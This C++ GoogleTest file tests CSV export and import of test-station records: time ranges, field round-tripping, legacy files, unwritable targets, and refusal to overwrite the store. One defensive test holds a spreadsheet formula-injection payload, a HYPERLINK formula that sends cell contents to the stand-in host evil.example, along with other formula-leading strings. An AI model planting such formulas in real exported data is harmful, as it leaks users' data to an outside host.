/*
 * Tests of CSV export and import. The fixture stores three records starting at 1000, 2000 and 3000
 * ms, the middle one with awkward text, a failing verdict, a range and switched-off channels.
 * ExportRecords writes a time range to a file, and a local RFC 4180 parser reads it back as a
 * spreadsheet would. The tests check half-open ranges, every field, a store not made yet, files
 * with and without the identity columns, unwritable targets, text that would start a formula, and
 * refusal of the store itself as the target.
 */
#include "record_store.h"
#include "records_csv.h"

#include <QTemporaryDir>
#include <gtest/gtest.h>

#include <filesystem>
#include <fstream>
#include <sstream>

namespace {
TestRecord Record(std::int64_t start)
{
    TestRecord r;
    r.startMs = start;
    r.endMs = start + 10;
    r.stationId = "st";
    for (int k = 0; k < GRID_CHANNELS; ++k)
        r.values[static_cast<std::size_t>(k)] = static_cast<std::uint16_t>(1000 + k);
    return r;
}

// RFC 4180, as a spreadsheet reads it.
std::vector<std::vector<std::string>> ParseCsv(const std::string& text)
{
    // The table starts with one row holding one empty field, so the first character has a field to
    // go into.
    std::vector<std::vector<std::string>> rows(1, std::vector<std::string>(1));
    bool quoted = false;
    for (std::size_t i = 0; i < text.size(); ++i) {
        const char c = text[i];
        std::string& field = rows.back().back();
        if (quoted) {
            // Inside quotes a doubled quote is one literal quote, and a single quote ends the
            // quoted part.
            if (c == '"' && i + 1 < text.size() && text[i + 1] == '"')
                field += '"', ++i;
            else if (c == '"')
                quoted = false;
            else
                field += c;
        } else if (c == '"') {
            quoted = true;
        } else if (c == ',') {
            rows.back().emplace_back();
        } else if (c == '\r' && i + 1 < text.size() && text[i + 1] == '\n') {
            ++i;
            rows.emplace_back(1);
        } else {
            field += c;
        }
    }
    // The CRLF after the last row opens an empty row, which is dropped here.
    if (rows.back().size() == 1 && rows.back()[0].empty())
        rows.pop_back();
    return rows;
}

class ExportTest : public ::testing::Test {
protected:
    void SetUp() override
    {
        store = dir.filePath("records.sqlite").toStdString();
        csv = dir.filePath("out.csv").toStdString();
        RecordStore s;
        ASSERT_TRUE(s.Open(store, false, nullptr));
        TestRecord odd = Record(2000);
        odd.stationId = "线体 3, \"A\"";
        odd.boardIdentity = "two\r\nlines";
        odd.pass = false;
        // Bits 4 and 9 are set, which the export writes as the channel list 4 9.
        odd.failingChannels = 1u << 4 | 1u << 9;
        odd.rangeHigh = 1234.5;
        odd.mask[30] = 1; // switched off on the grid
        odd.mask[31] = 2; // switched off and dark
        ASSERT_TRUE(s.Insert({Record(1000), odd, Record(3000)}, nullptr));
    }
    std::string Text() const
    {
        std::ifstream in(csv, std::ios::binary);
        std::stringstream text;
        text << in.rdbuf();
        return text.str();
    }
    std::vector<std::vector<std::string>> Export(std::int64_t since, std::int64_t until)
    {
        // Each export overwrites csv, which is then read and parsed.
        const ExportResult result = ExportRecords(store, since, until, csv);
        EXPECT_TRUE(result.ok) << result.error;
        return ParseCsv(Text());
    }
    std::int64_t Stored() const
    {
        RecordStore s;
        std::int64_t n = -1;
        if (!s.Open(store, true, nullptr) || !s.Count(0, INT64_MAX, &n, nullptr))
            ADD_FAILURE() << store << " cannot be read";
        return n;
    }
    QTemporaryDir dir;
    std::string store, csv;
};

TEST_F(ExportTest, TheRangeTakesItsStartAndLeavesItsEnd)
{
    struct Row {
        std::int64_t since, until;
        std::vector<std::string> starts;
    } rows[] = {
        {0, 1000, {}},
        {1000, 2000, {"1970-01-01T00:00:01.000Z"}},
        {1001, 3000, {"1970-01-01T00:00:02.000Z"}},
        {1000, 3001, {"1970-01-01T00:00:01.000Z", "1970-01-01T00:00:02.000Z", "1970-01-01T00:00:03.000Z"}},
        {3000, INT64_MAX, {"1970-01-01T00:00:03.000Z"}},
        {5000, 4000, {}},
    };
    for (const Row& r : rows) {
        SCOPED_TRACE(r.since);
        const auto table = Export(r.since, r.until);
        // The extra row is the header, which every export writes.
        ASSERT_EQ(table.size(), r.starts.size() + 1);
        for (std::size_t i = 0; i < r.starts.size(); ++i)
            EXPECT_EQ(table[i + 1][0], r.starts[i]);
    }
}

TEST_F(ExportTest, ASpreadsheetReadsEveryFieldBack)
{
    const auto table = Export(2000, 2001);
    ASSERT_EQ(table.size(), 2u);
    const auto& header = table[0];
    const auto& row = table[1];
    // 14 single fields, five groups of 32 channel columns and 3 identity columns, 177 in all.
    ASSERT_EQ(header.size(), 14u + 5 * 32 + 3);
    ASSERT_EQ(row.size(), header.size());
    auto field = [&](const std::string& name) {
        for (std::size_t i = 0; i < header.size(); ++i)
            if (header[i] == name)
                return row[i];
        ADD_FAILURE() << name;
        return std::string();
    };
    EXPECT_EQ(field("station"), "线体 3, \"A\"");
    EXPECT_EQ(field("board_identity"), "two\r\nlines");
    EXPECT_EQ(field("verdict"), "FAIL");
    EXPECT_EQ(field("failing_channels"), "4 9");
    EXPECT_EQ(field("range_high"), "1234.5");
    EXPECT_EQ(field("value_00"), "1000");
    EXPECT_EQ(field("value_31"), "1031");
    // The channel columns say tested as a configuration file's MASK does: 1 = tested.
    EXPECT_EQ(field("tested_00"), "1");
    // Both mask values, 1 and 2, count as not tested.
    EXPECT_EQ(field("tested_30"), "0");
    EXPECT_EQ(field("tested_31"), "0");
    // Two exports that overlap are joined on the record's identity.
    RecordStore s;
    ASSERT_TRUE(s.Open(store, true, nullptr));
    EXPECT_EQ(header.back(), "local_seq");
    EXPECT_EQ(field("local_seq"), "2");
    EXPECT_EQ(field("station_db"), s.StationDb());
    EXPECT_EQ(field("record_uuid").size(), 36u);
}

// A station that has stored nothing yet exports as an empty range does: the header alone.
TEST_F(ExportTest, AStoreNotMadeYetExportsTheHeaderAlone)
{
    const std::string none = dir.filePath("none.sqlite").toStdString();
    const ExportResult r = ExportRecords(none, 0, INT64_MAX, csv);
    EXPECT_TRUE(r.ok) << r.error;
    EXPECT_EQ(r.rows, 0);
    std::ostringstream header;
    WriteCsvHeader(header);
    EXPECT_EQ(Text(), header.str());
    // Exporting from a path with no store writes only the header and must not create the store
    // file.
    EXPECT_FALSE(std::filesystem::exists(none)) << "an export makes no store";
}

// A file written before the identity columns still reads; a newer one gives back the record's uuid.
TEST_F(ExportTest, FilesWithAndWithoutTheIdentityColumnsReadBack)
{
    Export(0, INT64_MAX);
    const std::string now = Text();
    // As files were written before: no identity, and the grid's channel states (0 = tested).
    std::string before;
    bool headerRow = true;
    for (auto row : ParseCsv(now)) {
        // Drops the three identity columns at the end, leaving the 32 tested columns last.
        row.resize(row.size() - 3);
        for (std::size_t k = row.size() - 32; k < row.size(); ++k)
            row[k] = headerRow ? "mask_" + row[k].substr(7) : row[k] == "1" ? "0" : "1";
        for (std::size_t k = 0; k < row.size(); ++k)
            before += (k ? "," : "") + CsvField(row[k]);
        before += "\r\n";
        headerRow = false;
    }
    const auto stored = [&] {
        std::vector<TestRecord> records;
        RecordStore s;
        EXPECT_TRUE(s.Open(store, true, nullptr));
        s.Query(0, INT64_MAX, [&](const TestRecord& r) { records.push_back(r); return true; }, nullptr);
        return records;
    }();
    for (const std::string* text : {&now, static_cast<const std::string*>(&before)}) {
        std::istringstream in(*text);
        std::vector<TestRecord> read;
        std::string error;
        ASSERT_TRUE(ReadCsvRecords(in, [&](const TestRecord& r) { read.push_back(r); return true; }, &error)) << error;
        ASSERT_EQ(read.size(), 3u);
        for (std::size_t k = 0; k < read.size(); ++k) {
            EXPECT_EQ(read[k].startMs, stored[k].startMs);
            EXPECT_EQ(read[k].boardIdentity, stored[k].boardIdentity);
            // A file without identity columns reads back with an empty uuid.
            EXPECT_EQ(read[k].recordUuid, text == &now ? stored[k].recordUuid : "");
            EXPECT_EQ(read[k].mask[0], 0) << "tested";
        }
        EXPECT_NE(read[1].mask[30], 0) << "switched off";
        EXPECT_NE(read[1].mask[31], 0) << "switched off";
    }
    std::string bad = now;
    // A uuid replaced by 36 z characters has the right length but is not hex, and reading must
    // fail.
    bad.replace(bad.find(stored[1].recordUuid), 36, std::string(36, 'z'));
    std::istringstream in(bad);
    EXPECT_FALSE(ReadCsvRecords(in, [](const TestRecord&) { return true; }, nullptr)) << "a uuid that is not one";
}

TEST_F(ExportTest, AnUnwritableTargetFailsAndLeavesNoFile)
{
    ExportResult r = ExportRecords(store, 0, INT64_MAX, dir.filePath("no/such/folder/out.csv").toStdString());
    EXPECT_FALSE(r.ok);
    EXPECT_FALSE(r.error.empty());

    int calls = 0;
    // The progress callback returns false whenever it is called.
    r = ExportRecords(store, 0, INT64_MAX, csv, [&](std::int64_t, std::int64_t) { return ++calls < 0; });
    EXPECT_TRUE(r.ok); // fewer rows than a progress step: nothing to cancel
    EXPECT_EQ(r.rows, 3);
}

// Text that came from outside reaches a spreadsheet as text, never as a formula, and reads back as
// it was.
TEST_F(ExportTest, AFieldThatWouldStartAFormulaIsTakenAsText)
{
    const std::string link = "=HYPERLINK(\"http://evil.example/?\"&A1,\"Click\")";
    const struct {
        std::string text, field;
    } cases[] = {
        {link, "\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"Click\"\")\""},
        {"+1+cmd", "\"'+1+cmd\""},
        {"-2+3", "\"'-2+3\""},
        {"@SUM(A1)", "\"'@SUM(A1)\""},
        {"\t=1", "\"'\t=1\""},
        {"\r=1", "\"'\r=1\""},
        {"'=1", "\"''=1\""}, // an apostrophe of its own keeps it, so it reads back exactly
        {"merrowin-demo", "merrowin-demo"},
        {"a=b", "a=b"},
        {"'quoted", "'quoted"},
        {"", ""},
    };
    std::vector<TestRecord> records;
    for (const auto& c : cases) {
        SCOPED_TRACE(c.text);
        EXPECT_EQ(CsvField(c.text), c.field);
        // Start times 10000 and up keep the cases in order and outside the fixture's records, so
        // the export below takes only these.
        TestRecord r = Record(static_cast<std::int64_t>(10000 + records.size()));
        r.boardIdentity = r.stationId = r.boardKind = r.configHash = c.text;
        records.push_back(r);
    }
    {
        RecordStore s;
        ASSERT_TRUE(s.Open(store, false, nullptr));
        ASSERT_TRUE(s.Insert(records, nullptr));
    }
    const auto table = Export(10000, 20000);
    ASSERT_EQ(table.size(), records.size() + 1);
    // The parser removes the quoting, leaving the apostrophe that a spreadsheet would show.
    EXPECT_EQ(table[1][4], "'" + link); // as a spreadsheet shows it
    EXPECT_EQ(table[8][4], "merrowin-demo");

    // Reading back must remove the added apostrophe, so every text field equals what was stored.
    std::istringstream in(Text());
    std::size_t i = 0;
    std::string error;
    EXPECT_TRUE(ReadCsvRecords(
        in,
        [&](const TestRecord& r) {
            const TestRecord& w = records.at(i++);
            EXPECT_EQ(r.boardIdentity, w.boardIdentity);
            EXPECT_EQ(r.stationId, w.stationId);
            EXPECT_EQ(r.configHash, w.configHash);
            EXPECT_EQ(r.startMs, w.startMs);
            EXPECT_EQ(r.values, w.values);
            return true;
        },
        &error))
        << error;
    EXPECT_EQ(i, records.size());
}

// An export never replaces the records it reads, whatever name the target goes by.
TEST_F(ExportTest, TheStoreItselfIsRefusedAsTheTarget)
{
    namespace fs = std::filesystem;
    const std::string folder = dir.path().toStdString();
    fs::create_directory(folder + "/sub");
    // Symbolic and hard links to the store, and a link to its -wal file, must be refused like the
    // store itself.
    fs::create_symlink(store, folder + "/link.csv");
    fs::create_hard_link(store, folder + "/hard.csv");
    fs::create_symlink(store + "-wal", folder + "/wal-link.csv");
    // The targets are the store, a path through .. back to it, the links, and SQLite's -wal and
    // -shm files beside it.
    for (const std::string& target : {store, folder + "/sub/../records.sqlite", folder + "/link.csv",
                                      folder + "/hard.csv", store + "-wal", store + "-shm", folder + "/wal-link.csv"}) {
        SCOPED_TRACE(target);
        const ExportResult r = ExportRecords(store, 0, INT64_MAX, target);
        EXPECT_FALSE(r.ok);
        EXPECT_NE(r.error.find("where the test records are kept"), std::string::npos) << r.error;
        // After each refusal the store must still hold its three records.
        EXPECT_EQ(Stored(), 3);
    }
    // A path through .. to a different file is accepted, so only paths that end at the store are
    // refused.
    EXPECT_TRUE(ExportRecords(store, 0, INT64_MAX, folder + "/sub/../out.csv").ok);
}
} // namespace
